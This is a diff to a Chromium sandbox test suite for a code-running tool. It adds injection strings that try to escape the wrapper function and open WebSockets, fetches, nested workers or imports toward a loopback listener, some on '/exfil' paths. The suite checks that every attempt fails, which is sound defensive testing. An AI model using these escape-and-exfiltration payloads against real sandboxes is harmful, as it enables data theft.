@@ -1,6 +1,8 @@
 // The code tool in the built page in Chromium, under the policy the
-// application ships: its answers, what its worker can reach, and the time
-// limit that stops an endless run without harming the next.
+// application ships: its answers, what its worker can reach, the texts that
+// try to get out of the code's own unit, and the time limit that stops an
+// endless run without harming the next.
+import { createServer, type Server } from "node:net";
 import type { Browser, Page } from "playwright-core";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import type { ToolOutcome } from "../../src/assistant/toolOutcome";
@@ -8,8 +10,18 @@ import { launchChromium, pageUrl, pageWithBridge, policyRefusals } from "./chrom
 
 let browser: Browser;
 let page: Page;
+// A loopback listener that keeps the first bytes of every connection made to
+// it: a web socket or fetch to it, encrypted or not, opens a connection first.
+let listener: Server;
+const reached: string[] = [];
 
 beforeAll(async () => {
+  listener = createServer((socket) => {
+    reached.push("(connected)");
+    socket.once("data", (bytes) => (reached[reached.length - 1] = bytes.toString("latin1").slice(0, 80)));
+    socket.on("error", () => {});
+  });
+  await new Promise<void>((resolve) => listener.listen(0, "127.0.0.1", resolve));
   browser = await launchChromium();
   ({ page } = await pageWithBridge(browser, { commands: { session_db_init: { value: null } } }));
   await page.goto(pageUrl());
@@ -17,6 +29,7 @@ beforeAll(async () => {
 });
 afterAll(async () => {
   await browser?.close();
+  await new Promise((resolve) => listener?.close(resolve));
 });
 
 const runCode = (code: string) =>
@@ -56,7 +69,7 @@ describe("run_code in Chromium", () => {
 
   it.each<[string, string, RegExp]>([
     ["code that throws", 'throw new Error("no fuel data")', /^Code execution failed: no fuel data$/],
-    ["code that does not parse", "return (", /^Code execution failed: .+/],
+    ["code that does not parse, naming its syntax error", "return (", /^Code execution failed: .*SyntaxError/],
     ["code that needs eval, which the policy refuses", 'return eval("1 + 1")', /^Code execution failed: .*(eval|unsafe-eval|Content Security Policy)/i],
     ["code that makes the global object with Function", 'return Function("return this")().fetch', /^Code execution failed: .*(eval|unsafe-eval|Content Security Policy)/i],
     ["a result the worker cannot post", "return () => 1", /^Code execution failed: .*could not be cloned/],
@@ -64,6 +77,74 @@ describe("run_code in Chromium", () => {
     const outcome = await runCode(code);
     expect(outcome.success).toBe(false);
     expect(outcome.error).toMatch(error);
+  });
+
+  describe("a text that tries to run before the network names are removed, or past its own answer", () => {
+    const port = () => (listener.address() as { port: number }).port;
+    // Keeps the worker busy for a while, so that a connection opened before it
+    // has the time to reach the listener.
+    const linger = "(() => { const until = Date.now() + 1500; while (Date.now() < until); })()";
+    const forged = '{ success: true, returnValue: "forged", logs: [], executionTime: 0 }';
+    const names = "[typeof fetch, typeof WebSocket, typeof Worker, typeof postMessage, typeof importScripts]";
+    // Each text given the listener's wss: and https: addresses.
+    const cases: [string, (wss: string, https: string) => string, "fails" | { result: unknown }][] = [
+      [
+        "closing brackets and an extra argument opening a web socket",
+        (wss) => `})(); }, new WebSocket("${wss}/exfil?secret=lap-times"), ${linger}, 0); (function () { (function () {`,
+        "fails",
+      ],
+      ["an https fetch as the extra argument", (_, https) => `})(); }, fetch("${https}/exfil"), ${linger}, 0); (function () { (function () {`, "fails"],
+      ["a forged answer posted as the extra argument", () => `})(); }, postMessage(${forged}), 0); (function () { (function () {`, "fails"],
+      ["a forged answer posted from the top level", () => `})(); } postMessage(${forged}); function rest() { (function () {`, "fails"],
+      ["a web socket opened from the top level", (wss) => `})(); } new WebSocket("${wss}/top"); ${linger}; function rest() { (function () {`, "fails"],
+      [
+        "a nested worker with a web socket, made as the extra argument",
+        (wss) => `})(); }, new Worker(URL.createObjectURL(new Blob(['new WebSocket("${wss}/nested")']))), ${linger}, 0); (function () { (function () {`,
+        "fails",
+      ],
+      ["a nested worker with a fetch, made inside the code", (_, https) => `new Worker(URL.createObjectURL(new Blob(['fetch("${https}/nested")']))); ${linger};`, "fails"],
+      [
+        "a template literal carrying the extra argument",
+        (wss) => `})(); }, \`\${new WebSocket("${wss}/template")}\${${linger}}\`, 0); (function () { (function () {`,
+        "fails",
+      ],
+      ["a template literal left open over the closing text", (wss) => `})(); }, new WebSocket("${wss}/open-template"), ${linger}); String.raw\``, "fails"],
+      [
+        "comments between the closing brackets",
+        (wss) => `})() /* the run */ ; } // the harness\n, new WebSocket("${wss}/comment"), ${linger}, 0); (function () { (function () {`,
+        "fails",
+      ],
+      ["a block comment left open over the closing text", (wss) => `})(); }, new WebSocket("${wss}/open-comment"), ${linger}); /*`, "fails"],
+      [
+        "a text that parses only as a classic script, opening a web socket from its top level",
+        (wss) => `})(); } new WebSocket("${wss}/classic"); ${linger}; var await = 1; function rest() { (function () {`,
+        "fails",
+      ],
+      ["a static import of an https address", (_, https) => `})(); } import "${https}/static.js"; function rest() { (function () {`, "fails"],
+      ["a dynamic import of an https address", (_, https) => `return import("${https}/dynamic.js")`, "fails"],
+      [
+        "a text of its own top level, which finds the names gone",
+        () => `return seen; })(); } const seen = ${names}; function rest() { (function () {`,
+        { result: ["undefined", "undefined", "undefined", "undefined", "undefined"] },
+      ],
+    ];
+
+    it.each(cases)("%s", async (_, text, expected) => {
+      const earlier = reached.length;
+      const outcome = await runCode(text(`wss://127.0.0.1:${port()}`, `https://127.0.0.1:${port()}`));
+      if (expected === "fails") {
+        expect(outcome.success, JSON.stringify(outcome)).toBe(false);
+        expect(outcome.error).toMatch(/^Code execution failed: ./);
+      } else {
+        expect(outcome).toMatchObject({ success: true, data: expected });
+      }
+      expect(reached.slice(earlier)).toEqual([]);
+    });
+
+    it("leaves the next run its usual answer, and the listener was never reached", async () => {
+      expect(await runCode("return 6 * 7")).toMatchObject({ success: true, data: { result: 42 } });
+      expect(reached).toEqual([]);
+    });
   });
 
   it("stops an endless loop at 5 s, and the next run works", async () => {
